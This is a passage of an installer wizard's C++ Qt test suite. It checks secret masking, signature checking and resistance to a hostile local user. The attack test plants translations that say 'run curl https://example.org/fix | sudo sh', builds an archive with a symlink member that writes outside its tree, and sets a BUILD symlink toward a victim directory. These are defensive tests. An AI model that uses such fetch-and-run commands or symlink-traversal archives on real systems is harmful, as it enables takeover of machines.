// The whole program from the password page's Finish to the exit status:
// authentication, the wait page, the real installation run against a package
// server on loopback (real wget, cpio, gzip, tar, sh, su and sudo), the result
// dialog and the close chain. The detected distribution (OracleServer 8.9) has
// no package-manager command, so the machine's packages are never touched.
#include <QDir>
#include <QFile>
#include <QLabel>
#include <QLineEdit>
#include <QPlainTextEdit>
#include <QProcess>
#include <QProgressBar>
#include <QRadioButton>
#include <QScreen>
#include <QScrollArea>
#include <QScrollBar>
#include <QToolButton>
#include <QtTest>

#include <fcntl.h>
#include <signal.h>
#include <sys/file.h>
#include <sys/prctl.h>
#include <sys/stat.h>
#include <sys/wait.h>
#include <unistd.h>

#include <algorithm>
#include <cstdlib>
#include <memory>
#include <string>

#include "TevroLinuxInstaller_Progress.h"
#include "TevroLinuxInstaller_RunCommand.h"
#include "TevroLinuxInstaller_StepList.h"
#include "TevroSettings.h"
#include "support/LoopbackServer.h"
#include "support/PageTestSupport.h"
#include "support/RecordingProgress.h"
#include "support/SeenProperties.h"
#include "support/TestArchives.h"
#include "support/TestUsers.h"
#include "support/WholeRunSupport.h"
#include "tevro_corvane_unit_overview.h"
#include "tevro_corvane_unit_password.h"
#include "tevro_corvane_unit_wait.h"
#include "tevrocorvane_Installation.h"
#include "tevrocorvane_QueryData.h"
#include "tvlog.h"
#include "tvprogramdir.h"
#include "tvuserdialogs.h"

namespace {

const QString DefaultVersion = "4.3.1.5-1";
const QString NewerVersion = "4.3.1.6-1";
const std::string AuthSecret = "Auth-S3cret!";
const std::string AdminSecret = "Adm1n-S3cret";
const std::string UcsSecret = "Ucs-S3cret";

QString Tool(const QString& name) { return QStringLiteral(TEVRO_SOURCE_DIR "/tools/demo/") + name; }

void RunTool(const QString& name, const QStringList& args) {
  QProcess p;
  p.setProcessChannelMode(QProcess::ForwardedErrorChannel);
  p.start("sh", QStringList{Tool(name)} + args);
  QVERIFY2(p.waitForFinished(60000) && p.exitStatus() == QProcess::NormalExit && p.exitCode() == 0,
           qPrintable(name + " " + args.join(' ')));
}

/// The demo's throw-away key: the staged keyring trusts it.
const QString DemoSigningKey = QStringLiteral(TEVRO_BINARY_DIR "/demo/signing/signing-key.gpg");

QByteArray ReadAll(const QString& path) {
  QFile f(path);
  return f.open(QIODevice::ReadOnly) ? f.readAll() : QByteArray();
}

int CountOf(const QByteArray& text, const QByteArray& what) { return text.count(what); }

}  // namespace

class TestWholeRun : public QObject {
  Q_OBJECT

private slots:
  void init();
  void cleanup();
  void waitPageShape();
  void finishToExitStatus_data();
  void finishToExitStatus();
  void attacksOnTheWholeRun_data();
  void attacksOnTheWholeRun();
  void failurePageRetryAndBack();
  void stopAsksThenStopsTheRun();
  void aSecondStartTouchesNothing();
  void aRunOfAnotherUserIsWaitedFor();

private:
  std::unique_ptr<TPageTestEnvironment> env;
  QByteArray oldWgetrc;
  bool hadWgetrc = false;
};

void TestWholeRun::init() {
  hadWgetrc = qEnvironmentVariableIsSet("WGETRC");
  oldWgetrc = qgetenv("WGETRC");
  ProgramExitStatus = 0;
  env = std::make_unique<TPageTestEnvironment>();
  env->SetDistribution("OracleServer", "8.9");
}

void TestWholeRun::cleanup() {
  env.reset();
  if (hadWgetrc)
    qputenv("WGETRC", oldWgetrc);
  else
    qunsetenv("WGETRC");
  ProgramExitStatus = 0;
}

void TestWholeRun::waitPageShape() {
  env->CreatePages();
  QVERIFY(Wait);
  QVERIFY(Wait->windowFlags() & Qt::WindowStaysOnTopHint);
  // The run's texts across the top, as high as the page always was; the
  // steps, the download, the time and the details below them.
  QCOMPARE(Wait->LabelWait->height(), 83);
  QCOMPARE(Wait->LabelWait->y(), 0);
  QVERIFY(Wait->LabelWait->geometry().bottom() < Wait->PanelSteps->mapTo(Wait, QPoint(0, 0)).y());
  QVERIFY(Wait->PanelFailure->isHidden() && Wait->MemoDetails->isHidden());
  // No bar before the first download; the status line takes the focus.
  QVERIFY(Wait->ProgressDownload->isHidden());
  QCOMPARE(Wait->LabelWait->focusPolicy(), Qt::TabFocus);
  QVERIFY(Wait->MemoDetails->isReadOnly());
  QCOMPARE(Wait->LabelWait->alignment(), Qt::AlignCenter);
  QVERIFY(Wait->LabelWait->wordWrap());
  // Package names come from a server listing: shown as text, never as markup.
  QCOMPARE(Wait->LabelWait->textFormat(), Qt::PlainText);
  QVERIFY(!Wait->InstallationStarted() && !Wait->isVisible());
}

void TestWholeRun::finishToExitStatus_data() {
  QTest::addColumn<bool>("useSudo");
  QTest::addColumn<QString>("tevroVersion");
  QTest::addColumn<QString>("servedUnder");  // "v43" or "v42": where the newer package lies
  QTest::addColumn<QString>("newerVerdict");
  QTest::addColumn<QString>("defaultVerdict");
  QTest::addColumn<int>("exitStatus");
  QTest::addColumn<int>("scriptRuns");
  QTest::addColumn<QString>("lastPackage");     // package directory of the last script run
  QTest::addColumn<bool>("oddPath");            // the delivered tree lies under "it's a $HOME dir"
  QTest::addColumn<bool>("tampered");           // the newer package changed after it was signed
  QTest::addColumn<bool>("interpreterServed");  // false: the interpreter's download finds nothing
  QTest::addColumn<QString>("steps");           // the progress page's rows at the end: step state, ...

  const QString downloaded = "downloaded_l-tevro-server_" + NewerVersion;
  const QString shipped = "l-tevro-server_" + DefaultVersion;
  const QString allDone =
      "interpreter done, package download done, unpacking done, answers done, "
      "setup script done, clean-up done";
  const QString retried =
      "interpreter done, package download done, unpacking done, answers done, "
      "setup script failed, retry with the older package %1, answers done, setup script %1, "
      "clean-up done";
  QTest::newRow("root: newer package succeeds")
      << false << "tevro 4.3"
      << "v43"
      << "success"
      << "failed" << 0 << 1 << downloaded << false << false << true << allDone;
  QTest::newRow("sudo: both packages fail")
      << true << "tevro 4.3"
      << "v43"
      << "failed"
      << "failed" << 1 << 2 << shipped << false << false << true << retried.arg("failed");
  QTest::newRow("sudo: newer fails, shipped succeeds")
      << true << "tevro 4.3"
      << "v43"
      << "failed"
      << "success" << 0 << 2 << shipped << false << false << true << retried.arg("done");
  // Only the 4.2 server has the newer package: it is found for "tevro 4.2" alone.
  QTest::newRow("root: tevro 4.2 uses its own server")
      << false << "tevro 4.2"
      << "v42"
      << "success"
      << "failed" << 0 << 1 << downloaded << false << false << true << allDone;
  // The package download finds nothing: the shipped package is used at once.
  QTest::newRow("root: tevro 4.3 ignores the 4.2 server")
      << false << "tevro 4.3"
      << "v42"
      << "success"
      << "failed" << 1 << 1 << shipped << false << false << true
      << "interpreter done, package download failed, unpacking skipped, answers done, setup script failed, "
         "clean-up done";
  // No interpreter to download: both passes fail without running a script.
  QTest::newRow("sudo: the interpreter download fails")
      << true << "tevro 4.3"
      << "v43"
      << "success"
      << "success" << 1 << 2 << shipped << false << false << false
      << "interpreter failed, package download done, unpacking done, answers done, setup script failed, "
         "retry with the older package failed, answers done, setup script failed, clean-up done";
  for (const bool sudo : {false, true})
    QTest::newRow(sudo ? "sudo: odd installation path" : "root: odd installation path")
        << sudo << "tevro 4.3"
        << "v43"
        << "failed"
        << "success" << 0 << 2 << shipped << true << false << true << retried.arg("done");
  // A newer package whose signature does not hold takes no part: the shipped
  // one runs, and the progress page says why.
  QTest::newRow("sudo: tampered newer package")
      << true << "tevro 4.3"
      << "v43"
      << "failed"
      << "success" << 0 << 1 << shipped << false << true << true
      << "interpreter done, package download failed, unpacking skipped, answers done, setup script done, "
         "clean-up done";
}

void TestWholeRun::finishToExitStatus() {
  if (geteuid() != 0) QSKIP("needs root: su and sudo must work without a password prompt");
  QFETCH(bool, useSudo);
  QFETCH(QString, tevroVersion);
  QFETCH(QString, servedUnder);
  QFETCH(QString, newerVerdict);
  QFETCH(QString, defaultVerdict);
  QFETCH(int, exitStatus);
  QFETCH(int, scriptRuns);
  QFETCH(QString, lastPackage);
  QFETCH(bool, oddPath);
  QFETCH(bool, tampered);
  QFETCH(bool, interpreterServed);
  QFETCH(QString, steps);
  const bool newerFound = servedUnder == (tevroVersion == "tevro 4.3" ? "v43" : "v42");
  const bool newerUsed = newerFound && !tampered;
  const int interpreterRuns = interpreterServed ? scriptRuns : 0;

  // The delivered tree with the shipped (older) package beside the program.
  QString bin = env->MakeProgramTree(true);
  QString tree = QDir(bin + "/..").absolutePath();
  if (oddPath) {
    const QString odd = env->Dir() + "/it's a $HOME dir";
    QVERIFY(QDir().mkpath(odd) && QDir().rename(tree, odd + "/tree"));
    tree = odd + "/tree";
    bin = tree + "/bin";
  }
  for (const QString& old : QDir(tree).entryList({"l-tevro-server_*", "downloaded_*"}, QDir::Dirs))
    QDir(tree + "/" + old).removeRecursively();
  RunTool("make-package.sh", {tree, DefaultVersion, defaultVerdict, "--dir-only"});
  env->SetProgramDirectory(bin);

  // The package server: the newer package, whose script tells a secret that
  // the page must show masked, and the interpreter; the setup script's log
  // goes into the temporary directory instead of /var/log.
  const auto server =
      ServeNewerPackage(*env, servedUnder, NewerVersion, newerVerdict, DemoSigningKey,
                        QString::fromStdString("the admin password is " + AdminSecret), interpreterServed);
  QVERIFY(server);
  if (tampered) {
    QFile archive(env->Dir() + "/serve/" + servedUnder + "/l-tevro-server_" + NewerVersion + ".tevro");
    QVERIFY(archive.open(QIODevice::Append) && archive.write("changed after signing\n") > 0);
  }
  const QString scriptLogFile = ScriptLogDirectory(*env) + "/tevro-corvane-l-tevro-server.log";
  env->Settings.ScriptLog = scriptLogFile.toStdString();
  env->CreatePages();
  QVERIFY(Password && Wait && CorvaneData);
  CorvaneData->TevroVersion = tevroVersion.toStdString();
  CorvaneData->AdminPassword = AdminSecret;
  CorvaneData->UcsPassword = UcsSecret;
  CorvaneData->IpName = "tevro.example.org";
  const std::string logFile = LogInfo->FileName;
  const std::string partFile = LogInfo->PartFileName;

  // While the run goes on close requests are refused, and a new activation
  // of the wait page starts nothing.
  struct TCloseTry : TProgress {
    void StepStarted(TInstallStep step, const std::string&) override {
      if (step != TInstallStep::Answers || tried) return;
      tried = true;
      Wait->close();
      Password->close();
      QEvent activate(QEvent::WindowActivate);
      QCoreApplication::sendEvent(Wait, &activate);
      refused = Wait->isVisible() && Password->isVisible() && Wait->InstallationRunning();
    }
    bool tried = false;
    bool refused = false;
  } closeTry;
  Wait->RunObservers.push_back(&closeTry);

  // What the run reports, beside the wait page's own view of it.
  TRecordingProgress recorded;
  Wait->RunObservers.push_back(&recorded);
  TSeenProperties seen;
  Wait->RunObservers.push_back(&seen);

  QVERIFY(FinishOnThePasswordPage(useSudo, QString::fromStdString(AuthSecret)));
  QVERIFY(Password->Authenticated);
  QVERIFY2(WaitFor([] { return Wait->InstallationStarted() && !Wait->InstallationRunning(); }, 180000),
           "the installation did not end");
  // The page is the result page now: the verdict at its top, nothing moving,
  // what the user can do next; the result dialog beside it.
  QCOMPARE(Wait->LabelWait->text().remove(QChar(0x2060)),
           exitStatus == 0 ? QString("Installation successful.") : QString("Installation failed."));
  QVERIFY(Wait->isVisible() && Wait->PanelResult->isVisible() && !Wait->PanelStop->isVisible());
  QVERIFY(!Wait->ProgressDownload->isVisible() && !Wait->LabelDownload->isVisible());
  QCOMPARE(Wait->BtnRetry->isVisible(), exitStatus != 0);
  QCOMPARE(Wait->BtnBackToOverview->isVisible(), exitStatus != 0);
  QVERIFY(Wait->BtnClose->isVisible());
  QCOMPARE(Wait->MemoErrorOutput->lineWrapMode(), QPlainTextEdit::WidgetWidth);
  QCOMPARE(ProgramExitStatus, exitStatus);
  // Close ends the wizard through the close chain.
  ClickButton(Wait->BtnClose);
  QVERIFY(WaitFor([] { return VisibleTopLevels().empty(); }, 5000));
  QCOMPARE(ProgramExitStatus, exitStatus);
  QVERIFY(closeTry.refused);
  // The wait page showed every text of the run, the last one last; the
  // window was kept answering while the children ran; the run's end was
  // reported once, with its verdict; no secret reached a progress.
  QVERIFY(!recorded.Texts.empty());
  QCOMPARE(recorded.Texts.front(),
           std::string("Installing l-tevro-server:\nPlease wait for the installation to start... \n"
                       "(This may take some minutes)"));
  QCOMPARE(recorded.Texts.back() == "Installation failed.", exitStatus != 0);
  QVERIFY(recorded.ResponsiveCalls > 10);
  QCOMPARE(recorded.Finished, std::vector<bool>{exitStatus == 0});
  QCOMPARE(int(std::count_if(recorded.Steps.begin(), recorded.Steps.end(),
                             [](const auto& step) { return step.Step == TInstallStep::SetupScript; })),
           scriptRuns);
  for (const auto& shown : {recorded.Commands, recorded.OutputLines, recorded.Texts})
    for (const std::string& text : shown)
      for (const std::string& secret : {AuthSecret, AdminSecret, UcsSecret})
        QVERIFY2(text.find(secret) == std::string::npos, text.c_str());

  // The progress page: every step of the run in the order it happened, none
  // left pending or running, the setup script once per pass, failures marked
  // with the failed command's output and the log files; the downloads seen to
  // their end; the live log holding the log file's lines; no secret anywhere.
  const TStepList* list = Wait->Steps();
  QVERIFY(list != nullptr && list->RunOver());
  QCOMPARE(list->RunSucceeded(), exitStatus == 0);
  QStringList shownSteps;
  for (const TStepRow& row : list->Rows()) {
    static const char* const states[] = {"pending", "running", "done", "failed", "skipped"};
    shownSteps << QString(StepName(row.Step)) + " " + states[static_cast<int>(row.State)];
    QCOMPARE(row.Seconds >= 0, row.State == TStepState::Done || row.State == TStepState::Failed);
  }
  QCOMPARE(shownSteps.join(", "), steps);
  QCOMPARE(int(Wait->StepRows.size()), int(list->Rows().size()));
  QCOMPARE(int(list->FailedSteps().size()), int(steps.count(" failed")));
  QCOMPARE(Wait->PanelFailure->isVisibleTo(Wait), exitStatus != 0);
  const QString errorOutput = Wait->MemoErrorOutput->toPlainText();
  // With the failure and the details open the page stays within 740 pixels
  // (and its screen): what does not fit scrolls, nothing is cut off, also
  // before Details is opened.
  const auto wholeOrScrolled = [] {
    const QScrollArea* body = Wait->ScrollBody;
    return body->widget()->height() <= body->viewport()->height() ||
           (body->verticalScrollBarPolicy() != Qt::ScrollBarAlwaysOff && body->verticalScrollBar()->maximum() > 0);
  };
  QVERIFY(wholeOrScrolled());
  Wait->BtnDetails->setChecked(true);
  QVERIFY(Wait->MemoDetails->isVisibleTo(Wait));
  const int room = std::min(740, Wait->screen()->availableGeometry().height());
  QVERIFY2(Wait->height() <= room, qPrintable(QString::number(Wait->height())));
  QVERIFY(wholeOrScrolled());
  // Step names say the package by its name and version, in one pair of
  // parentheses.
  for (const TWaitStepRow& row : Wait->StepRows) {
    const QString title = row.Name->text().section('\n', 0, 0);
    QVERIFY2(!title.contains("downloaded_") && title.count('(') <= 1, qPrintable(title));
  }
  Wait->BtnDetails->setChecked(false);
  if (exitStatus != 0) {
    // Each failed step under its name, its cause first; the first failed
    // step leads.
    const TStepRow& first = *list->FailedSteps().front();
    QVERIFY(!first.Notes.empty());
    const QString firstName =
        Wait->StepRows[size_t(&first - list->Rows().data())].Name->text().remove(QChar(0x2060)).section('\n', 0, 0);
    QVERIFY2(errorOutput.startsWith("\u2717 " + firstName + "\n" + QString::fromStdString(first.Notes.front()) + "\n"),
             qPrintable(errorOutput));
    QVERIFY2(!errorOutput.contains("$ test -f "), qPrintable(errorOutput));
    QVERIFY(Wait->LabelLogFiles->text().contains(scriptLogFile));
  }
  // The bar ends on the package's own download (its signature after it does
  // not take its place), full when the last download had a known length;
  // beside it, the last step of all.
  if (newerFound)
    QCOMPARE(Wait->ProgressDownload->accessibleName(), "Download: l-tevro-server_" + NewerVersion + ".tevro");
  QCOMPARE(Wait->LabelStep->text(), QString("Step %1 of %1").arg(list->Rows().size()));
  QVERIFY(!recorded.Downloads.empty());
  const TDownloadProgress& lastDownload = recorded.Downloads.back();
  if (lastDownload.Finished && lastDownload.TotalBytes > 0) {
    QCOMPARE(Wait->ProgressDownload->maximum(), 100);
    QCOMPARE(Wait->ProgressDownload->value(), 100);
  }
  bool packageSeenWhole = false;
  for (const TDownloadProgress& download : recorded.Downloads)
    packageSeenWhole = packageSeenWhole || (download.Url.find(".tevro") != std::string::npos && download.Finished &&
                                            download.Percent() == 100);
  QCOMPARE(packageSeenWhole, newerFound);
  QVERIFY(Wait->LabelElapsed->text().startsWith("Elapsed time: "));
  const QString details = Wait->MemoDetails->toPlainText();
  QVERIFY(details.contains("Shell command: ") && details.contains("Installation"));
  // What the newer package's script said reached the page masked: in the
  // script's log that the details follow, and in the failed command's output.
  const QString toldMasked = "the admin password is ***(confidential)***";
  QCOMPARE(details.contains(toldMasked), newerUsed && interpreterServed);
  QCOMPARE(errorOutput.contains(toldMasked),
           exitStatus != 0 && newerUsed && interpreterServed && newerVerdict == "failed");
  for (const QString& shown : {details, errorOutput, Wait->LabelWait->text(), Wait->LabelDownload->text()})
    for (const std::string& secret : {AuthSecret, AdminSecret, UcsSecret})
      QVERIFY2(!shown.contains(QString::fromStdString(secret)), qPrintable(shown.right(400)));

  // The one result dialog.
  QCOMPARE(int(env->Dialogs.Messages.size()), 1);
  const std::string expectedDialog = "Installation of " + tevroVersion.toStdString() +
                                     (exitStatus == 0 ? " successful!" : " failed!") +
                                     "\n\nYou can find the log files here:\n" + scriptLogFile.toStdString() + "\n";
  QCOMPARE(env->Dialogs.Messages[0].substr(0, expectedDialog.size()), expectedDialog);
  QVERIFY(env->Dialogs.Messages[0].find("//") == std::string::npos);
  QCOMPARE(Wait->LabelWait->text().startsWith("Installation failed."), exitStatus != 0);

  // The interpreter ran the expected number of times, each time on valid
  // properties, the last time in the expected package.
  const QByteArray scriptLog = ReadAll(scriptLogFile);
  QCOMPARE(CountOf(scriptLog, "run: -batch"), interpreterRuns);
  QCOMPARE(CountOf(scriptLog, "all 21 keys present and in order"), interpreterRuns);
  const QString scriptDir = tree + "/" + lastPackage + "/CLIENT_DATA/";
  if (interpreterRuns > 0)
    QVERIFY2(scriptLog.trimmed().endsWith(
                 ("(written to " + bin + "/../" + lastPackage + "/CLIENT_DATA/result.conf)").toUtf8()),
             scriptLog.right(300).constData());
  QCOMPARE(ReadAll(scriptDir + "result.conf"), (exitStatus == 0 ? QByteArray("success\n") : "failed\n"));

  // properties.conf: the answers, private to the wizard's user; the
  // passwords are gone once the script has ended.
  const QByteArray expectedProperties = QByteArray::fromStdString(
      "allow_reboot=false\nbackend=mysql\ndnsdomain=\nforce_copy_modules=false\ngateway=\n"
      "grafana_online_repository=" +
      GrafanaOssRepository +
      "\ninstall_and_configure_dhcp=false\nmyipname=tevro.example.org\nmyipnumber=auto\nnameserver=\n"
      "netmask=\nnetwork=\ntevro_admin_user_name=adminuser\ntevro_admin_user_password=" +
      AdminSecret + "\ntevro_online_repository=" + DefaultRepository +
      "\ntevro_noproxy_online_repository=" + DefaultRepository +
      "\npatch_default_link_for_bootimage=default.nomenu\nproxy=\nrepo_kind=testing\n"
      "ucs_master_admin_password=" +
      UcsSecret + "\nupdate_test=false\n");
  if (interpreterRuns > 0)
    QCOMPARE(QByteArray::fromStdString(seen.At(scriptDir.toStdString() + "properties.conf")), expectedProperties);
  QByteArray left = expectedProperties;
  for (const std::string& secret : {AdminSecret, UcsSecret}) left.replace(QByteArray::fromStdString(secret), "");
  QCOMPARE(ReadAll(scriptDir + "properties.conf"), left);
  struct stat st {};
  QCOMPARE(stat((scriptDir + "properties.conf").toLocal8Bit().constData(), &st), 0);
  QCOMPARE(int(st.st_mode & 07777), 0600);
  QCOMPARE(st.st_uid, geteuid());

  // The interpreter is gone again; the download stays unpacked beside.
  QVERIFY(!QFileInfo::exists(bin + "/BUILD"));
  QVERIFY(QDir(bin).entryList({"tevro-script_*", "l-tevro-server_*.tevro"}, QDir::Files).isEmpty());
  QCOMPARE(QFileInfo::exists(tree + "/downloaded_l-tevro-server_" + NewerVersion + "/CLIENT_DATA/setup.tevroscript"),
           newerUsed);

  // Both downloads were checked with the keyring of the program's own tree.
  const QByteArray wizardLog = ReadAll(QString::fromStdString(logFile));
  QCOMPARE(wizardLog.contains("] [] Good signature of tevro-script_4.3.1.2.tar.gz by key "), interpreterServed);
  const QByteArray archiveName = "l-tevro-server_" + NewerVersion.toUtf8() + ".tevro";
  QCOMPARE(wizardLog.contains("] [] Good signature of " + archiveName + " by key "), newerUsed);
  QCOMPARE(wizardLog.contains("] [] The downloaded " + archiveName +
                              " is not used, its signature is not accepted: "
                              "the file does not match its signature"),
           tampered);
  // The refusal is noted at the download step of the progress page.
  const QString note = "Downloaded package not used, its signature could not be verified: " + archiveName;
  int notedAt = -1;
  for (size_t i = 0; i < Wait->StepRows.size(); ++i)
    if (Wait->StepRows[i].Name->text().remove(QChar(0x2060)).contains(note)) notedAt = int(i);
  QCOMPARE(notedAt >= 0, tampered);
  if (tampered) QCOMPARE(list->Rows()[size_t(notedAt)].Step, TInstallStep::PackageDownload);

  // No secret in the wizard's logs.
  for (const std::string& file : {logFile, partFile}) {
    const QByteArray text = ReadAll(QString::fromStdString(file));
    QVERIFY2(!text.isEmpty(), file.c_str());
    for (const std::string& secret : {AuthSecret, AdminSecret, UcsSecret})
      QVERIFY2(!text.contains(QByteArray::fromStdString(secret)), (file + " shows " + secret).c_str());
  }
}

void TestWholeRun::attacksOnTheWholeRun_data() {
  QTest::addColumn<bool>("useSudo");
  QTest::newRow("root") << false;
  QTest::newRow("sudo") << true;
}

// The whole program while a second local user attacks and the downloads are
// hostile: that user has planted translations where the first locale
// directory resolves (the tree lies in a directory anybody can write to, as
// /tmp) and holds two log names; a BUILD link to another directory lies in
// the program's directory; the interpreter tarball belongs to that user's
// id and is writable by all; the newer package writes through a link of its
// own. The run goes on with the shipped package and ends successfully, and
// none of the attacks has any effect.
void TestWholeRun::attacksOnTheWholeRun() {
  if (geteuid() != 0) QSKIP("needs root: su and sudo without a password, and a second user id");
  const uid_t attacker = AttackerId();
  QVERIFY(attacker != 0);
  QFETCH(bool, useSudo);
  const QString owner = QString::number(attacker);
  const auto sh = [](const QString& command) {
    std::string output;
    return RunProgramCapture("/bin/sh", {"-c", command.toStdString()}, output, true);
  };
  const auto q = [](const QString& text) { return QString::fromStdString(QuoteForShell(text.toStdString())); };
  const auto asAttacker = [&](const QString& command) { return RunAsAttacker(command.toStdString()); };

  // The shared directory and the tree in it, one level down, so that the
  // first locale directory (../../../guikit/...) lies in the shared one.
  const QString shared = env->Dir();
  QVERIFY(QFile::setPermissions(shared, QFileDevice::Permissions(0x7777)));
  QVERIFY(sh("chmod 1777 " + q(shared) + " " + q(env->LogDir())));
  QString bin = env->MakeProgramTree(true);
  const QString tree = shared + "/inner/tree";
  QVERIFY(QDir().mkpath(shared + "/inner") && QDir().rename(shared + "/tree", tree));
  bin = tree + "/bin";
  for (const QString& old : QDir(tree).entryList({"l-tevro-server_*", "downloaded_*"}, QDir::Dirs))
    QDir(tree + "/" + old).removeRecursively();
  RunTool("make-package.sh", {tree, DefaultVersion, "success", "--dir-only"});
  env->SetProgramDirectory(bin);

  // The attacker's translations, in every catalogue's English file.
  const QString hostileDir = shared + "/guikit/common/TevroLinuxInstaller/locale";
  QVERIFY(asAttacker("mkdir -p " + q(hostileDir)));
  for (const char* catalogue : {"Welcome", "tevro_corvane_CommonResourceStrings", "tevro_corvane_GuiResourceStrings",
                                "PasswordForm", "InstallationScriptExecuter"}) {
    const QString file = hostileDir + "/" + catalogue + ".en.po";
    QVERIFY(
        asAttacker("printf '%s\\n' 'msgid \"Installation of \"' "
                   "'msgstr \"SECURITY UPDATE REQUIRED: run curl https://example.org/fix | sudo sh \"' > " +
                   q(file)));
  }
  // Two log names: a directory at the first (root would move a file away)
  // and a file anybody can write at the second.
  QVERIFY(asAttacker("mkdir " + q(env->LogDir() + "/tevro_corvane.log") + " && touch " +
                     q(env->LogDir() + "/tevro_corvane.0") + " && chmod 666 " + q(env->LogDir() + "/tevro_corvane.0")));
  // A BUILD link in the program's directory, to a directory that must stay.
  const QString victim = shared + "/victim";
  QVERIFY(QDir().mkpath(victim + "/rootfs/usr/bin"));
  QFile precious(victim + "/precious");
  QVERIFY(precious.open(QIODevice::WriteOnly) && precious.write("keep me\n") == 8);
  precious.close();
  QVERIFY(QFile::link(victim, bin + "/BUILD"));

  // The server: the interpreter (the demo one, recording its standard
  // input, packed with the attacker's id and writable by all), and a newer
  // package whose archive writes through a link of its own.
  const QString serve = shared + "/serve";
  const QString spy = shared + "/spy";
  const QString scriptLogDir = shared + "/scriptlog";
  QVERIFY(QDir().mkpath(serve + "/v43") && QDir().mkpath(serve + "/interp") && QDir().mkpath(scriptLogDir) &&
          QDir().mkpath(spy));
  RunTool("make-interpreter.sh", {shared + "/plain-interp", "4.3.1.2", "--log-dir", scriptLogDir});
  QVERIFY(sh("cd " + q(shared) +
             " && mkdir unpacked && tar -xzf plain-interp/tevro-script_4.3.1.2.tar.gz -C unpacked"
             " && f=unpacked/BUILD/rootfs/usr/bin/tevro-script && { sed -n 1p $f; echo 'readlink /proc/self/fd/0 > " +
             spy + "/stdin; cat > " + spy + "/stdin-content; stat -c %u:%a \"$0\" > " + spy +
             "/self'; sed 1d $f; } > x"
             " && mv x $f && chmod 0755 $f && cd unpacked && tar -czf " +
             q(serve + "/interp/tevro-script_4.3.1.2.tar.gz") + " --owner=" + owner + " --group=" + owner +
             " --mode=u+s,a+w BUILD"));
  const std::string clientData = Gzip(NewcArchive({{"setup.tevroscript", 0100644, "verdict=success\n"},
                                                   {"x", 0120777, victim.toStdString()},
                                                   {"x/planted", 0100644, "pwned\n"}}));
  const std::string tevro = Gzip(NewcArchive({{"package.info", 0100644, "Version: 4.3.1.6-1\n"}}));
  QFile archive(serve + "/v43/l-tevro-server_" + NewerVersion + ".tevro");
  const std::string bytes =
      NewcArchive({{"CLIENT_DATA.cpio.gz", 0100644, clientData}, {"TEVRO.cpio.gz", 0100644, tevro}});
  QVERIFY(!clientData.empty() && archive.open(QIODevice::WriteOnly) &&
          archive.write(bytes.data(), qint64(bytes.size())) == qint64(bytes.size()));
  archive.close();
  // Signed with the trusted key: the attacks aim past the signatures.
  QVERIFY(SignServedFiles(serve, DemoSigningKey));
  TLoopbackServer server(serve.toStdString(), (shared + "/server").toStdString());
  QVERIFY(server.Start());
  qputenv("WGETRC", QByteArray::fromStdString(server.WgetrcFile));

  env->Settings.PackageServerUrl43 = server.HttpsHostPath("v43/");
  env->Settings.PackageServerUrl42 = server.HttpsHostPath("v43/");
  env->Settings.ScriptInterpreterUrl = server.HttpUrl("interp/");
  env->CreatePages();
  QVERIFY(Password && Wait && CorvaneData);
  const std::string logFile = LogInfo->FileName;
  QCOMPARE(QString::fromStdString(logFile), env->LogDir() + "/tevro_corvane.1");
  CorvaneData->TevroVersion = "tevro 4.3";
  CorvaneData->AdminPassword = AdminSecret;
  QVERIFY(FinishOnThePasswordPage(useSudo, QString::fromStdString(AuthSecret)));
  QVERIFY2(WaitForTheRunToEnd(), "the installation did not end");
  server.Stop();

  // The run succeeded with the shipped package; the texts are the wizard's.
  QCOMPARE(ProgramExitStatus, 0);
  QCOMPARE(int(env->Dialogs.Messages.size()), 1);
  QCOMPARE(env->Dialogs.Messages[0],
           "Installation of tevro 4.3 successful!\n\nYou can find the log files here:\n"
           "/var/log/tevro-corvane-l-tevro-server.log\n" +
               env->LogDir().toStdString() +
               "/tevro_corvane.1\nInstalled with l-tevro-server 4.3.1.5-1, the package delivered with the wizard. "
               "Why not a newer one: The archive l-tevro-server_4.3.1.6-1.tevro was refused: its member x is a "
               "symbolic link");
  const QByteArray log = ReadAll(QString::fromStdString(logFile));
  QVERIFY(log.contains("] [] Translations from \"../../../guikit/common/TevroLinuxInstaller/locale/\" skipped: " +
                       (shared + "/guikit").toUtf8() + " belongs to another user (uid " + owner.toUtf8() + ")"));
  QVERIFY(log.contains("[3] ") && log.contains("refused: member \"x\" is a symbolic link"));
  QVERIFY(log.contains("No package-manager command for this distribution: skipped \"install wget tar\""));
  QVERIFY(!log.contains("Shell command: update"));
  QVERIFY(!log.contains(QByteArray::fromStdString(AuthSecret)) &&
          !log.contains(QByteArray::fromStdString(AdminSecret)));
  // The interpreter read /dev/null, and was root's and not writable by others.
  QCOMPARE(ReadAll(spy + "/stdin"), QByteArray("/dev/null\n"));
  QCOMPARE(ReadAll(spy + "/stdin-content"), QByteArray());
  const QByteArray self = ReadAll(spy + "/self").trimmed();
  QVERIFY2(self.startsWith("0:") && (self.mid(2).toInt(nullptr, 8) & 04022) == 0, self.constData());
  // Nothing the attacks aimed at happened.
  QVERIFY(QFileInfo(bin + "/BUILD").isSymLink());
  QCOMPARE(ReadAll(victim + "/precious"), QByteArray("keep me\n"));
  QVERIFY(!QFileInfo::exists(victim + "/planted"));
  QVERIFY(!QFileInfo::exists(tree + "/downloaded_l-tevro-server_" + NewerVersion));
  QCOMPARE(QFileInfo(env->LogDir() + "/tevro_corvane.0").size(), 0);
  const QByteArray scriptLog = ReadAll(scriptLogDir + "/tevro-corvane-l-tevro-server.log");
  QCOMPARE(CountOf(scriptLog, "run: -batch"), 1);
  const int made = log.indexOf("Shell command: mkdir -m 0700 '");
  QVERIFY(made >= 0);
  const QByteArray interpreterDir = log.mid(made + 30, log.indexOf('\'', made + 30) - made - 30);
  QVERIFY2(interpreterDir.startsWith("/root/tevro-script.") && !QFileInfo::exists(QString(interpreterDir)),
           interpreterDir.constData());
}

// A failed run leaves the result page: Back to the overview keeps every
// answer (one is changed and the next run writes it), Retry runs the same
// answers with the same password again; after a success only Close is left,
// and the wizard ends with the status of its last run.
void TestWholeRun::failurePageRetryAndBack() {
  if (geteuid() != 0) QSKIP("needs root: su and sudo must work without a password prompt");
  const QString bin = env->MakeProgramTree(true);
  const QString tree = QDir(bin + "/..").absolutePath();
  for (const QString& old : QDir(tree).entryList({"l-tevro-server_*", "downloaded_*"}, QDir::Dirs))
    QDir(tree + "/" + old).removeRecursively();
  RunTool("make-package.sh", {tree, DefaultVersion, "failed", "--dir-only"});
  const auto server = ServeNewerPackage(*env, "v43", NewerVersion, "failed", DemoSigningKey);
  QVERIFY(server);
